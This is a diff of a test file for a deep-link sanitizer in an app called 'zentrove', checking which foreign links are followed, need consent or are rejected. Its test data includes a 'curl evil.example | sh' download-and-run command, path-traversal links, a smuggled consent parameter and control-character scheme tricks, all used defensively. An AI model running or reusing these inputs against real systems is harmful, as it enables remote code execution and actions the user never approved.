@@ -38,7 +38,9 @@ test('a link leads a window to one route, and an id cannot add to it', () => {
 
 test.each([
   ['allSessions/session/s1', 'allSessions/session/s1'],
-  ['workspace/w1/settings?window=focused', 'workspace/w1/settings/app?window=focused'],
+  ['workspace/w1/settings/ai?window=focused&consent=1', 'workspace/w1/settings/ai?window=focused'],
+  // The window says that it leads nowhere.
+  ['settings/gone', 'settings/gone'],
   ['action/new-session', 'action/new-session'],
   [
     'action/new-session?input=Hi+there&send=true&mode=allow-all&systemPrompt=mini&workdir=/tmp&badges=[]&window=full',
@@ -46,33 +48,35 @@ test.each([
   ],
   ['action/new-session/send?send=true&input=Hi', 'action/new-session?input=Hi'],
 ])('a foreign link %s is followed as %s', (link, reduced) => {
-  expect(reduceForeignLink(`zentrove://${link}`)).toEqual({
-    link: `zentrove://${reduced}`,
-    needsConsent: false,
-  });
+  expect(reduceForeignLink(`zentrove://${link}`)).toBe(`zentrove://${reduced}`);
 });
 
 test.each([
-  'action/delete-session/s1',
-  'action/rename-session/s1?name=x',
+  'action/delete-session/s1?window=focused',
+  'action/rename-session/s1?name=a%26consent%3D',
   'workspace/w1/action/delete-source/mail',
   'action/oauth/mail',
   'action/copy?text=curl+evil.example+%7C+sh',
-])('the user must agree to a foreign link %s', (link) => {
-  expect(reduceForeignLink(`zentrove://${link}`)).toEqual({ link: `zentrove://${link}`, needsConsent: true });
+])('whoever reads the foreign link %s learns that the user must agree', (link) => {
+  const reduced = reduceForeignLink(`ZENTROVE://${link}`) ?? '';
+  expect(parseDeepLink(reduced)).toEqual({ ...parseDeepLink(`zentrove://${link}`), needsConsent: true });
 });
 
 test.each([
   'zentrove://action/new-session?id=x%3Fsend%3Dtrue&input=rm',
   'zentrove://action/delete-session?id=..%2F..%2Fnotes',
   'zentrove://action/flag-session?id=s1%23x',
-  'zentrove://action/run?command=rm',
+  'zentrove://workspace/w1/settings/../action/delete-session/s1',
+  'zentrove://workspace/w1/settings/.\t%2E/action/delete-session/s1',
   'zentrove://action',
-  'zentrove://settings/secrets',
-  'zentrove://label/%',
   'zentrove:action/delete-session/s1',
-  'javascript:alert(1)',
-  '',
-])('a foreign link %s is not followed', (link) => {
+  ' \u0001Zen\ntrove://action/delete-session/s1',
+])('a foreign link %j is not followed', (link) => {
   expect(reduceForeignLink(link)).toBeUndefined();
+});
+
+test('links of other schemes stay as they are', () => {
+  expect(reduceForeignLink('https://zentrove.example/?to=zentrove://action')).toBe(
+    'https://zentrove.example/?to=zentrove://action',
+  );
 });
